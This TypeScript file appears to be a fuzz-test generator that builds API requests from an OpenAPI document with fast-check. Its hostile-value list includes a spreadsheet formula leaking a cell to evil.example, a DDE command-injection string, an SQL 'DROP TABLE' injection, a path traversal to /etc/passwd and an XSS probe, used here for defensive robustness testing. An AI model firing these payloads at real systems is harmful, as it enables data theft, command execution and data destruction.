// Requests generated from the server's OpenAPI document (fast-check): each operation's query and body
// as its schemas describe them, with hostile values mixed in at every level (NUL characters, formula
// texts, texts over their limits, numbers out of range, wrong types, deep nesting), and raw bodies no
// schema describes (bytes that are not UTF-8, other charsets, numbers a double cannot hold).
import fc from 'fast-check';

type Schema = Record<string, unknown>;

export interface OpenApiOperation {
  operationId: string;
  parameters?: Array<{ in: string; name: string; required?: boolean; schema: Schema }>;
  requestBody?: { content: Record<string, { schema: Schema }> };
}

export interface OpenApiDocument {
  paths: Record<string, Record<string, OpenApiOperation>>;
  components: { schemas: Record<string, Schema> };
}

export interface GeneratedRequest {
  operationId: string;
  method: string;
  path: string;
  query: Array<[string, string]>;
  /** A body as JSON text, or raw bytes with their own Content-Type. */
  body?: { text: string } | { bytes: Buffer; contentType: string };
  /** Which caller sends it (a key of the fuzz's callers). */
  caller: string;
}

/** Values the fuzz knows exist (identifiers, revisions), so generated requests reach past the lookups. */
export interface KnownValues {
  draftProjectIDs: string[];
  projectIDs: number[];
  revisions: number[];
  emailAddresses: string[];
  passwords: string[];
}

const HOSTILE_TEXTS = [
  '',
  ' ',
  '\u0000',
  'a\u0000b',
  '=HYPERLINK("http://evil.example/?"&A1,"Click")',
  "+1+cmd|' /C calc'!A0",
  '@SUM(1)',
  '\t=1',
  '-14',
  '-1+1',
  '<script>alert(1)</script>',
  "'; DROP TABLE projects; --",
  '../../etc/passwd',
  '\ud800',
  '🔥'.repeat(700),
  'x'.repeat(2100),
  '1e309',
  '__proto__',
];

const hostileText = fc.oneof(
  fc.constantFrom(...HOSTILE_TEXTS),
  fc.string({ unit: 'binary', maxLength: 30 }),
  fc.nat({ max: 5000 }).map((n) => 'a'.repeat(n)),
);

const nested = (depth: number): unknown => {
  let value: unknown = 1;
  for (let i = 0; i < depth; i++) value = { a: value };
  return value;
};

/** A value of any kind, none of them what the schema asks for. */
const hostileValue: fc.Arbitrary<unknown> = fc.oneof(
  hostileText,
  fc.constantFrom<unknown>(null, true, false, 0, -1, 2 ** 31, 2 ** 53 + 2, 1.7e308, -0.5, [], {}, [null], { __proto__: null, constructor: 1 }),
  fc.integer(),
  fc.double({ noNaN: true, noDefaultInfinity: true }),
  fc.constantFrom(10, 70, 400).map(nested),
);

const MAX_DEPTH = 8;

export class OpenApiArbitraries {
  constructor(
    private readonly document: OpenApiDocument,
    private readonly known: KnownValues,
  ) {}

  /** A request of any documented operation, sent by any of `callers`. */
  request(callers: string[]): fc.Arbitrary<GeneratedRequest> {
    const operations: Array<fc.WeightedArbitrary<GeneratedRequest>> = [];
    for (const [path, methods] of Object.entries(this.document.paths)) {
      for (const [method, operation] of Object.entries(methods)) {
        // Each sign-in costs a password hash (tens of milliseconds): asked for less often.
        const weight = operation.operationId === 'signIn' ? 2 : 6;
        operations.push({ weight, arbitrary: this.operation(path, method.toUpperCase(), operation, callers) });
      }
    }
    return fc.oneof(...operations);
  }

  /** Half the requests are as the document describes them; the other half have hostile values mixed in. */
  private operation(path: string, method: string, operation: OpenApiOperation, callers: string[]): fc.Arbitrary<GeneratedRequest> {
    return fc.boolean().chain((hostile) => {
      const query = this.query(operation.parameters ?? [], hostile);
      const schema = operation.requestBody?.content['application/json']?.schema;
      const value = schema && this.value(schema, 0, '', hostile);
      const text = value && value.map((json) => ({ text: JSON.stringify(json) ?? 'null' }));
      const body = !value || !text ? fc.constant(undefined) : hostile ? fc.oneof(text, value.chain(rawBody)) : text;
      return fc.record({
        operationId: fc.constant(operation.operationId),
        method: fc.constant(method),
        path: fc.constant(path),
        query,
        body,
        caller: fc.oneof(
          { weight: 2, arbitrary: fc.constantFrom(...callers.slice(0, 3)) },
          { weight: 1, arbitrary: fc.constantFrom(...callers) },
        ),
      });
    });
  }

  private query(parameters: NonNullable<OpenApiOperation['parameters']>, hostile: boolean): fc.Arbitrary<Array<[string, string]>> {
    const each = parameters
      .filter((parameter) => parameter.in === 'query')
      .map((parameter) => {
        const described = this.value(parameter.schema, 0, parameter.name, hostile).map(queryText);
        const value = hostile ? fc.oneof({ weight: 6, arbitrary: described }, { weight: 1, arbitrary: hostileText }) : described;
        const pair = value.map((text): Array<[string, string]> => [[parameter.name, text]]);
        return parameter.required ? fc.oneof({ weight: 9, arbitrary: pair }, { weight: 1, arbitrary: fc.constant([]) }) : fc.option(pair, { nil: [] });
      });
    return fc.tuple(...each).map((pairs) => pairs.flat());
  }

  /** A value for the schema: one it describes, or in a hostile request now and then a hostile one. */
  private value(schema: Schema, depth: number, name: string, hostile: boolean): fc.Arbitrary<unknown> {
    const described = this.described(schema, depth, name, hostile);
    if (!hostile) return described;
    // A described text with a NUL or a formula sign in it is as likely to slip through as any.
    const spoiled = described.map((value) => (typeof value === 'string' ? `${value}\u0000` : value));
    return fc.oneof({ weight: 6, arbitrary: described }, { weight: 1, arbitrary: spoiled }, { weight: 1, arbitrary: hostileValue });
  }

  private described(schema: Schema, depth: number, name: string, hostile: boolean): fc.Arbitrary<unknown> {
    if (typeof schema.$ref === 'string') {
      const target = this.document.components.schemas[schema.$ref.replace('#/components/schemas/', '')];
      return target && depth < MAX_DEPTH ? this.described(target, depth + 1, name, hostile) : fc.constant({});
    }
    const known = this.knownFor(name);
    const branches = (schema.anyOf ?? schema.oneOf) as Schema[] | undefined;
    if (branches) {
      const described = fc.oneof(...branches.map((branch) => this.described(branch, depth, name, hostile)));
      return known ? fc.oneof({ weight: 3, arbitrary: known }, { weight: 1, arbitrary: described }) : described;
    }
    if ('const' in schema) return fc.constant(schema.const);
    if (Array.isArray(schema.enum)) return fc.constantFrom(...(schema.enum as unknown[]));
    if (known) return fc.oneof({ weight: 3, arbitrary: known }, { weight: 1, arbitrary: this.typed(schema, depth, hostile) });
    return this.typed(schema, depth, hostile);
  }

  private typed(schema: Schema, depth: number, hostile: boolean): fc.Arbitrary<unknown> {
    switch (schema.type) {
      case 'string':
        return stringFor(schema, hostile);
      case 'integer':
        return fc.oneof(
          fc.integer({ min: typeof schema.minimum === 'number' ? schema.minimum : -1000, max: typeof schema.maximum === 'number' ? schema.maximum : 1_000_000 }),
          fc.constantFrom(2 ** 31, 2 ** 53),
        );
      case 'number':
        return fc.oneof(fc.double({ noNaN: true, noDefaultInfinity: true }), fc.integer());
      case 'boolean':
        return fc.boolean();
      case 'null':
        return fc.constant(null);
      case 'array': {
        const items = (schema.items as Schema | undefined) ?? {};
        return depth >= MAX_DEPTH ? fc.constant([]) : fc.array(this.value(items, depth + 1, '', hostile), { maxLength: 3 });
      }
      case 'object':
        return this.object(schema, depth, hostile);
      default:
        // An open value: any JSON.
        return fc.jsonValue({ maxDepth: 2 });
    }
  }

  private object(schema: Schema, depth: number, hostile: boolean): fc.Arbitrary<unknown> {
    const properties = (schema.properties ?? {}) as Record<string, Schema>;
    const required = new Set((schema.required ?? []) as string[]);
    if (depth >= MAX_DEPTH) return fc.constant({});
    const model: Record<string, fc.Arbitrary<unknown>> = {};
    for (const [member, memberSchema] of Object.entries(properties)) model[member] = this.value(memberSchema, depth + 1, member, hostile);
    const declared = fc.record(model, { requiredKeys: Object.keys(properties).filter((member) => required.has(member)) });
    if (schema.additionalProperties === false) return declared;
    const extra = hostile
      ? fc.dictionary(fc.oneof(fc.string({ maxLength: 12 }), fc.constantFrom('__proto__', 'constructor', 'a-b', '\u0000', '=x')), hostileValue, { maxKeys: 2 })
      : fc.dictionary(fc.string({ maxLength: 12 }), fc.oneof(fc.string({ maxLength: 20 }), fc.boolean(), fc.integer()), { maxKeys: 2 });
    return fc.tuple(declared, fc.option(extra, { nil: {} })).map(([own, more]) => ({ ...more, ...(own as object) }));
  }

  /** The values of a member that name stored records, when the fuzz knows some. */
  private knownFor(name: string): fc.Arbitrary<unknown> | undefined {
    if (name === 'draftProjectID' && this.known.draftProjectIDs.length) return fc.constantFrom(...this.known.draftProjectIDs);
    if (name === 'projectID' && this.known.projectIDs.length) return fc.constantFrom(...this.known.projectIDs);
    if (name === 'revision' && this.known.revisions.length) return fc.constantFrom(...this.known.revisions);
    if (name === 'emailAddress' && this.known.emailAddresses.length) return fc.constantFrom(...this.known.emailAddresses);
    if (name === 'password' && this.known.passwords.length) return fc.constantFrom(...this.known.passwords);
    return undefined;
  }
}

function stringFor(schema: Schema, hostile: boolean): fc.Arbitrary<string> {
  const minLength = typeof schema.minLength === 'number' ? schema.minLength : 0;
  const maxLength = typeof schema.maxLength === 'number' ? schema.maxLength : undefined;
  const fitting = (text: string) => text.length >= minLength && (maxLength === undefined || [...text].length <= maxLength);
  const candidates: Array<fc.Arbitrary<string>> = [];
  if (typeof schema.pattern === 'string') {
    candidates.push(fc.stringMatching(new RegExp(schema.pattern)).filter(fitting));
  } else {
    candidates.push(fc.string({ minLength, maxLength: Math.min(maxLength ?? 40, 40) }));
    candidates.push(fc.string({ unit: 'binary', minLength, maxLength: Math.min(maxLength ?? 20, 20) }));
    // At the limit, and in a hostile request one past it.
    if (maxLength !== undefined) candidates.push(fc.constantFrom('é'.repeat(maxLength), hostile ? 'x'.repeat(maxLength + 1) : 'x'.repeat(maxLength)));
  }
  return fc.oneof(...candidates);
}

/** A query value as text: numbers and booleans as a client would write them. */
function queryText(value: unknown): string {
  return typeof value === 'string' ? value : (JSON.stringify(value) ?? '');
}

/** A body no schema describes: broken bytes, another charset, numbers out of range, deep nesting. */
function rawBody(value: unknown): fc.Arbitrary<{ bytes: Buffer; contentType: string }> {
  const text = JSON.stringify(value) ?? 'null';
  const json = 'application/json';
  return fc.constantFrom(
    { bytes: Buffer.concat([Buffer.from(text.slice(0, -1)), Buffer.from([0xc3, 0x28, 0xff]), Buffer.from(text.slice(-1))]), contentType: json },
    { bytes: Buffer.from(text, 'latin1'), contentType: 'application/json; charset=latin1' },
    { bytes: Buffer.from(text, 'utf16le'), contentType: 'application/json; charset=utf-16' },
    { bytes: Buffer.from(text.replace(/^\{/, '{"n":1e309,')), contentType: json },
    { bytes: Buffer.from(text.replace(/^\{/, '{"n":1e-400,')), contentType: json },
    { bytes: Buffer.from(text.replace(/^\{/, `{"deep":${'['.repeat(3000)}${']'.repeat(3000)},`)), contentType: json },
    { bytes: Buffer.from(text), contentType: 'text/plain' },
    { bytes: Buffer.from(text.slice(0, Math.floor(text.length / 2))), contentType: json },
    { bytes: Buffer.alloc(0), contentType: json },
  );
}
